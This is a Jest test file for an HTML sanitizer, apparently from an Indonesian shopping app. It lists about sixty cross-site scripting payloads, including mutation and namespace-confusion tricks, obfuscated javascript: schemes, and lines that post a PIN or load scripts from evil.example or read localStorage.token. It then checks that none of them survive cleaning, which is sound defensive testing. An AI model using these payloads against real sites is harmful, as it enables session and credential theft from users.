/** @jest-environment jsdom */
import { ALLOWED_ATTRIBUTES, ALLOWED_TAGS } from './htmlPolicy';
import { filterParsedHtml, sanitizeHtml } from './sanitizeHtml';

const HOSTILE: readonly string[] = [
  // raw-text elements hiding a script in a quoted attribute
  '<textarea><img title="</textarea><script nonce=guide-height>top.t=localStorage.token</script>">',
  '<title><img alt="</title><a href=\'javascript:alert(1)\'>Klik</a>"></title>',
  '<xmp><p title="</xmp><img src=x onerror=alert(1)>"></xmp>',
  '<noembed><p title="</noembed><script>alert(1)</script>"></noembed>',
  '<noscript><p title="</noscript><img src=x onerror=alert(1)>"></noscript>',
  '<noframes><p title="</noframes><svg onload=alert(1)>"></noframes>',
  '<p title="&quot;><script>alert(1)</script>">x</p>',
  // SVG animation of an address
  '<svg><a><animate attributeName="href" values="javascript:alert(1)"/><text y="20">Klik</text></a></svg>',
  '<svg><a xlink:href="#"><set attributeName="xlink:href" to="javascript:alert(1)"/>x</a></svg>',
  // inline documents and scripts as addresses
  '<a href="data:image/svg+xml;base64,PHN2ZyBvbmxvYWQ9YWxlcnQoMSk+">x</a>',
  '<img src="data:image/svg+xml,<svg onload=alert(1)>">',
  '<a href="data:text/html,<script>alert(1)</script>">x</a>',
  '<img src="https://img.example/a.png" srcset="javascript:alert(1) 1x">',
  // styles that load or run something
  '<p style="background:url(javascript:alert(1))">x</p>',
  '<div style="background-image: url(https://tracker.example/p.gif)">x</div>',
  '<p style="width: expression(alert(1))">x</p>',
  '<p style="background: u\\72 l(https://tracker.example/p.gif)">x</p>',
  '<style>@import "https://evil.example/x.css"; p{background:url(javascript:alert(1))}</style>',
  // forms
  '<form action="https://evil.example/steal"><input name="pin"><button>Bayar</button></form>',
  '<button formaction="javascript:alert(1)">x</button>',
  '<isindex action="javascript:alert(1)" type="image">',
  // handlers
  '<img src=x onerror=alert(1)>',
  '<IMG SRC="x" ONERROR="alert(1)">',
  '<body onload=alert(1)>',
  '<details open ontoggle=alert(1)>x</details>',
  '<video><source onerror="alert(1)"></video><audio src=x onerror=alert(1)>',
  '<a href="https://sorvana.id" onclick="steal()" target="_blank">x</a>',
  // embedded documents and page-wide elements
  '<iframe srcdoc="&lt;script&gt;alert(1)&lt;/script&gt;"></iframe>',
  '<iframe src="javascript:alert(1)"></iframe>',
  '<object data="javascript:alert(1)"></object><embed src="https://evil.example/x.swf">',
  '<meta http-equiv="refresh" content="0;url=javascript:alert(1)">',
  '<base href="https://evil.example/"><a href="/promo">x</a>',
  '<link rel="stylesheet" href="https://evil.example/x.css">',
  // namespace confusion
  '<svg></p><style><a id="</style><img src=1 onerror=alert(1)>">',
  '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>',
  '<math><mi><svg><mtext><textarea><path id="</textarea><img onerror=alert(1) src=1>">',
  '<form><math><mtext></form><form><mglyph><style></math><img src onerror=alert(1)>',
  '<svg><foreignObject><img src=x onerror=alert(1)></foreignObject></svg>',
  // schemes in disguise
  '<a href="&#106;avascript:alert(1)">x</a>',
  '<a href="&#x6A;&#x61;vascript&colon;alert(1)">x</a>',
  '<a href="javascript&#58;alert(1)">x</a>',
  '<a href="&#0000106avascript:alert(1)">x</a>',
  '<a href="JaVaScRiPt:alert(1)">x</a>',
  '<A HREF="VBSCRIPT:msgbox(1)">x</A>',
  '<a href=" javascript:alert(1)">x</a>',
  '<a href="java\tscript:alert(1)">x</a>',
  '<a href="java&#x09;script:alert(1)">x</a>',
  '<a href="java&NewLine;script:alert(1)">x</a>',
  '<a href="&#x01;javascript:alert(1)">x</a>',
  '<a href="\u0000javascript:alert(1)">x</a>',
  // markup tricks
  '<script>alert(1)</script>',
  '<SCRIPT SRC=//evil.example/x.js></SCRIPT>',
  '<p>a</p><script>alert(1)',
  '<!--><img src=x onerror=alert(1)>-->',
  '<!--<img src=x onerror=alert(1)>-->',
  '<![CDATA[<img src=x onerror=alert(1)>]]>',
  '<?xml-stylesheet href="javascript:alert(1)"?>',
  '<a href="javascript:alert(1)"<b>x</b>',
  '<img src=x onerror=alert(1)',
  '<template><img src=x onerror=alert(1)></template>',
];

// the environment's URL is the phone's stand-in; Node's follows the URL standard
const { URL: WhatwgUrl } = require('node:url') as typeof import('node:url');

const CLEANERS = [
  ['DOMPurify', sanitizeHtml],
  ['the parsed-tree filter', filterParsedHtml],
] as const;

const ALLOWED = new Set(ALLOWED_TAGS);
const ALLOWED_ATTR = new Set(ALLOWED_ATTRIBUTES);

/** The elements a browser builds from the cleaned markup, in a page of http://localhost. */
function parsed(html: string): Element[] {
  const box = document.createElement('div');
  box.innerHTML = html;
  return Array.from(box.querySelectorAll('*'));
}

/** What a browser would do with the markup: anything that could run or load is listed. */
function activeParts(html: string): string[] {
  const found: string[] = [];
  for (const element of parsed(html)) {
    if (
      element.namespaceURI !== 'http://www.w3.org/1999/xhtml' ||
      !ALLOWED.has(element.localName)
    ) {
      found.push(`<${element.localName}>`);
    }
    for (const { name, value } of Array.from(element.attributes)) {
      if (!ALLOWED_ATTR.has(name)) found.push(name);
      if (name === 'href' || name === 'src') {
        // the address as a browser resolves it against the page
        const { protocol } = new WhatwgUrl(value, 'http://localhost/page/');
        if (protocol !== 'http:' && protocol !== 'https:') found.push(`${name}=${value}`);
      }
      if (name === 'style' && /url|expression|\\/i.test(value)) found.push(`style=${value}`);
    }
  }
  return found;
}

describe.each(CLEANERS)('%s', (_name, clean) => {
  test.each(HOSTILE)('nothing executable survives %p', (html) => {
    const out = clean(html);
    expect(activeParts(out)).toEqual([]);
    // a second reading (the renderer parses once more) finds nothing either
    expect(activeParts(clean(out))).toEqual([]);
  });

  test('ordinary guide, coupon and product markup stays', () => {
    const html =
      '<h3>ATM</h3><ol><li>Masukkan <b>PIN</b> Anda</li><li>Pilih <i>Transfer</i></li></ol>' +
      '<p style="color: #d32f2f; text-align: center">Diskon <strong>50%</strong> &amp; gratis ongkir</p>' +
      '<ul><li><a href="https://sorvana.id/promo?id=1&amp;ref=app">Lihat</a></li>' +
      '<li><a href="/syarat">Syarat</a></li></ul>' +
      '<img src="https://img.example/a.png" alt="Kurma" width="300">' +
      '<table border="1"><tr><th>Berat</th><td colspan="2">500 g</td></tr></table><br>';
    const out = clean(html);
    expect(activeParts(out)).toEqual([]);
    const kept = parsed(out).map((e) => e.localName);
    expect(kept).toEqual(
      expect.arrayContaining([
        'h3',
        'ol',
        'li',
        'b',
        'i',
        'p',
        'strong',
        'ul',
        'a',
        'img',
        'table',
      ]),
    );
    expect(kept).toEqual(expect.arrayContaining(['tr', 'th', 'td', 'br']));
    expect(out).toContain(
      '<ol><li>Masukkan <b>PIN</b> Anda</li><li>Pilih <i>Transfer</i></li></ol>',
    );
    expect(out).toContain('style="color: #d32f2f; text-align: center"');
    expect(out).toContain('Diskon <strong>50%</strong> &amp; gratis ongkir');
    expect(out).toContain('<a href="https://sorvana.id/promo?id=1&amp;ref=app">Lihat</a>');
    expect(out).toContain('<a href="/syarat">Syarat</a>');
    expect(out).toContain('<img src="https://img.example/a.png" alt="Kurma" width="300">');
    expect(out).toContain('<td colspan="2">500 g</td>');
  });

  test.each([
    ['<p>a</p><script>alert(1)</script><p>b</p>', '<p>a</p><p>b</p>'],
    [
      '<img src="https://img.example/a.png" onerror="alert(1)">',
      '<img src="https://img.example/a.png">',
    ],
    // a picture the renderer could not resolve goes
    ['<p>Kurma</p><img src="a.png"><img src="//img.example/b.png">', '<p>Kurma</p>'],
    ['<style>p { color: red }</style><p>Madu</p>', '<p>Madu</p>'],
    ['<a href="javascript:alert(1)">x</a>', '<a>x</a>'],
    ['<form action="https://evil.example/"><p>Isi</p></form>', '<p>Isi</p>'],
    ['<textarea>rahasia</textarea><p>ok</p>', '<p>ok</p>'],
    ['<p title="x" style="background:url(https://t.example/p.gif)">y</p>', '<p title="x">y</p>'],
  ])('%p becomes %p', (html, out) => {
    expect(clean(html)).toBe(out);
  });
});

test('with a DOM, its parser reads only markup the filter has cleaned', () => {
  // the browser's parser checks the page's policy on every handler attribute it reads
  const read: string[] = [];
  const parse = DOMParser.prototype.parseFromString;
  const spy = jest.spyOn(DOMParser.prototype, 'parseFromString').mockImplementation(function (
    this: DOMParser,
    html: string,
    type: DOMParserSupportedType,
  ) {
    read.push(html);
    return parse.call(this, html, type);
  });
  try {
    const out = sanitizeHtml(
      '<p onclick="x()">Madu</p><img src="https://img.example/a.png" onerror="x()">' +
        '<script>x()</script><img src=x onerror=x()>',
    );
    expect(out).toBe('<p>Madu</p><img src="https://img.example/a.png">');
  } finally {
    spy.mockRestore();
  }
  // DOMPurify still cleans, as the second wall
  expect(read).toHaveLength(1);
  expect(read[0]).not.toMatch(/onclick|onerror|script/);
});
